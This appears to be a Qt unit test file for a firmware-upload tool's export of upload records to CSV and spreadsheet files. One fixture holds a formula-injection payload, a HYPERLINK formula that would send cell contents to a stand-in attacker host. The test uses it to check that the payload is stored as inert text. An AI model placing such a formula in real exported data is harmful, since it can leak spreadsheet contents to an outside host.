#include "FileBytes.h"
#include "ZipEntries.h"
#include "station/UploadRecord.h"
#include "station/UploadRecordCsv.h"
#include "station/UploadRecordExport.h"

#include <QElapsedTimer>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>
#include <QTimeZone>
#include <sys/stat.h>

namespace {

// A serial number a spreadsheet would turn into 8.57353139323512E+19 if it took it for a number.
const QString longSerial = QStringLiteral("85735313932351203141");
const QString formulaName = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Mega\")");

UploadRecord recordWith(const QString& image)
{
    UploadRecord record;
    record.time = QDateTime(QDate(2027, 1, 2), QTime(3, 4, 5), QTimeZone(3600));
    record.imageFileName = image;
    record.imageSize = 26;
    record.imageSha256 = QStringLiteral("0123456789012345678901234567890123456789012345678901234567890123");
    record.port = QStringLiteral("/dev/ttyACM0");
    record.serialNumber = longSerial;
    record.boardName = formulaName;
    record.outcome = UploadOutcome::Failed;
    record.exitCode = 1;
    record.durationSeconds = 3.5;
    record.failureReason = QStringLiteral("the board did not answer");
    return record;
}

// The cells of the first sheet of a spreadsheet file, by reference ("A1"): for a text cell its text, for a
// number "number:" and its value.
QHash<QString, QString> cellsOf(const QByteArray& file)
{
    const QHash<QString, QByteArray> entries = zipEntries(file);
    const auto unescaped = [](QString text) {
        return text.replace(u"&quot;"_qs, u"\""_qs)
            .replace(u"&lt;"_qs, u"<"_qs)
            .replace(u"&gt;"_qs, u">"_qs)
            .replace(u"&amp;"_qs, u"&"_qs);
    };
    QStringList shared;
    const QRegularExpression sharedText(QStringLiteral("<si><t(?: [^>]*)?>(.*?)</t></si>"));
    for (const QRegularExpressionMatch& match :
         sharedText.globalMatch(QString::fromUtf8(entries.value(QStringLiteral("xl/sharedStrings.xml")))))
        shared << unescaped(match.captured(1));
    QHash<QString, QString> cells;
    const QRegularExpression cell(
        QStringLiteral("<c r=\"([A-Z]+\\d+)\"(?: s=\"\\d+\")?( t=\"s\")?><v>([^<]*)</v></c>"));
    for (const QRegularExpressionMatch& match :
         cell.globalMatch(QString::fromUtf8(entries.value(QStringLiteral("xl/worksheets/sheet1.xml"))))) {
        cells.insert(match.captured(1), match.captured(2).isEmpty()
                                            ? QStringLiteral("number:") + match.captured(3)
                                            : shared.value(match.captured(3).toInt()));
    }
    return cells;
}

QString columnOf(const QString& field)
{
    return QString(QChar(char16_t(u'A' + UploadRecord::fieldNames().indexOf(field))));
}

} // namespace

// The upload record written out for spreadsheets: what is read, what is left out and said, what is refused.
class UploadRecordExportTest : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void aSpreadsheetFileKeepsTextsAsText()
    {
        QTemporaryDir folder;
        const QString record = folder.filePath(QStringLiteral("uploads.jsonl"));
        replaceFile(record, recordWith(QStringLiteral("@blink.hex")).toJsonLine() +
                                recordWith(QStringLiteral("second.hex")).toJsonLine());
        const QString target = folder.filePath(QStringLiteral("uploads.xlsx"));
        QCOMPARE(UploadRecordExport::formatOf(target), UploadRecordExport::Format::Spreadsheet);
        const UploadRecordExport::Exported exported =
            UploadRecordExport::toFile(record, target, UploadRecordExport::Format::Spreadsheet);
        QCOMPARE(exported.error, std::nullopt);
        QCOMPARE(exported.lines, 2);
        QVERIFY(!exported.isPartial());

        const QHash<QString, QString> cells = cellsOf(fileBytes(target));
        QVERIFY2(!cells.isEmpty(), "not a spreadsheet file");
        QCOMPARE(cells.value(QStringLiteral("A1")), QStringLiteral("time"));
        QCOMPARE(cells.value(columnOf(QStringLiteral("serialNumber")) + u'2'), longSerial);
        QCOMPARE(cells.value(columnOf(QStringLiteral("serialNumber")) + u'3'), longSerial);
        QCOMPARE(cells.value(columnOf(QStringLiteral("port")) + u'2'), QStringLiteral("/dev/ttyACM0"));
        QCOMPARE(cells.value(columnOf(QStringLiteral("sha256")) + u'2'), recordWith({}).imageSha256);
        // A formula is a text cell: shown as written, never run.
        QCOMPARE(cells.value(columnOf(QStringLiteral("board")) + u'2'), formulaName);
        QCOMPARE(cells.value(columnOf(QStringLiteral("image")) + u'2'), QStringLiteral("@blink.hex"));
        QCOMPARE(cells.value(columnOf(QStringLiteral("time")) + u'2'),
                 QStringLiteral("2027-01-02T03:04:05+01:00"));
        QCOMPARE(cells.value(columnOf(QStringLiteral("reason")) + u'2'),
                 QStringLiteral("the board did not answer"));
        QCOMPARE(cells.value(columnOf(QStringLiteral("size")) + u'2'), QStringLiteral("number:26"));
        QCOMPARE(cells.value(columnOf(QStringLiteral("durationSeconds")) + u'3'),
                 QStringLiteral("number:3.5"));
        // Unknown values are empty cells.
        QVERIFY(!cells.contains(columnOf(QStringLiteral("vid")) + u'2'));
    }

    void unreadableLinesAreCountedAndTheFirstNamed_data()
    {
        QTest::addColumn<int>("format");
        QTest::newRow("CSV") << int(UploadRecordExport::Format::Csv);
        QTest::newRow("spreadsheet file") << int(UploadRecordExport::Format::Spreadsheet);
    }

    void unreadableLinesAreCountedAndTheFirstNamed()
    {
        QFETCH(int, format);
        QTemporaryDir folder;
        const QString record = folder.filePath(QStringLiteral("uploads.jsonl"));
        const QByteArray line = recordWith(QStringLiteral("a.hex")).toJsonLine();
        // A line cut short by a full disk and one glued to it, then a last line without its line feed.
        replaceFile(record, line + line.first(40) + line + line + line + line.first(60));
        const QString target = folder.filePath(QStringLiteral("uploads"));
        const UploadRecordExport::Exported exported =
            UploadRecordExport::toFile(record, target, UploadRecordExport::Format(format));
        QCOMPARE(exported.error, std::nullopt);
        QVERIFY(exported.isPartial());
        QCOMPARE(exported.lines, 5);
        QCOMPARE(exported.unreadableLines, 2);
        QCOMPARE(exported.firstUnreadableLine, 2);
        if (UploadRecordExport::Format(format) == UploadRecordExport::Format::Csv)
            QCOMPARE(fileBytes(target).count("\r\n"), 4); // the header and three uploads
        else
            QCOMPARE(cellsOf(fileBytes(target)).value(u"A4"_qs), QStringLiteral("2027-01-02T03:04:05+01:00"));
    }

    // Neither the record nor the export's file is ever waited on: a pipe, a device or a folder is refused.
    void whatIsNotARegularFileIsRefusedAtOnce_data()
    {
        QTest::addColumn<QString>("record"); // in the scratch folder, "fifo", "dir", or a path
        QTest::addColumn<QString>("target");
        QTest::addColumn<QString>("error");
        QTest::newRow("record is a pipe") << "fifo"
                                          << "out.csv"
                                          << "%r could not be read: %r is a pipe, not a regular file";
        QTest::newRow("record links to a pipe") << "link"
                                                << "out.csv"
                                                << "%r could not be read: %r is a pipe, not a regular file";
        QTest::newRow("record is a folder") << "dir"
                                            << "out.xlsx"
                                            << "%r could not be read: %r is a folder, not a regular file";
        QTest::newRow("record is a device") << "/dev/zero"
                                            << "out.csv"
                                            << "%r could not be read: %r is a device, not a regular file";
        QTest::newRow("export to a pipe") << "record"
                                          << "fifo"
                                          << "%t could not be written: %t is a pipe, not a regular file";
        QTest::newRow("export to a device") << "record"
                                            << "/dev/null"
                                            << "%t could not be written: %t is a device, not a regular file";
    }

    void whatIsNotARegularFileIsRefusedAtOnce()
    {
        QFETCH(QString, record);
        QFETCH(QString, target);
        QFETCH(QString, error);
        QTemporaryDir folder;
        const auto placed = [&folder](const QString& name) {
            if (name.startsWith(u'/'))
                return name;
            const QString path = folder.filePath(name);
            if (name == u"fifo")
                ::mkfifo(QFile::encodeName(path).constData(), 0644);
            else if (name == u"dir")
                QDir().mkpath(path);
            else if (name == u"link") {
                ::mkfifo(QFile::encodeName(path + QStringLiteral(".pipe")).constData(), 0644);
                QFile::link(path + QStringLiteral(".pipe"), path);
            } else if (name == u"record")
                replaceFile(path, recordWith(QStringLiteral("a.hex")).toJsonLine());
            return path;
        };
        const QString recordPath = placed(record);
        const QString targetPath = placed(target);
        QElapsedTimer clock;
        clock.start();
        const UploadRecordExport::Exported exported =
            UploadRecordExport::toFile(recordPath, targetPath, UploadRecordExport::formatOf(targetPath));
        QVERIFY2(clock.elapsed() < 2000, "the export waited");
        QCOMPARE(exported.error, error.replace(u"%r"_qs, recordPath).replace(u"%t"_qs, targetPath));
    }
};

QTEST_GUILESS_MAIN(UploadRecordExportTest)
#include "tst_UploadRecordExport.moc"
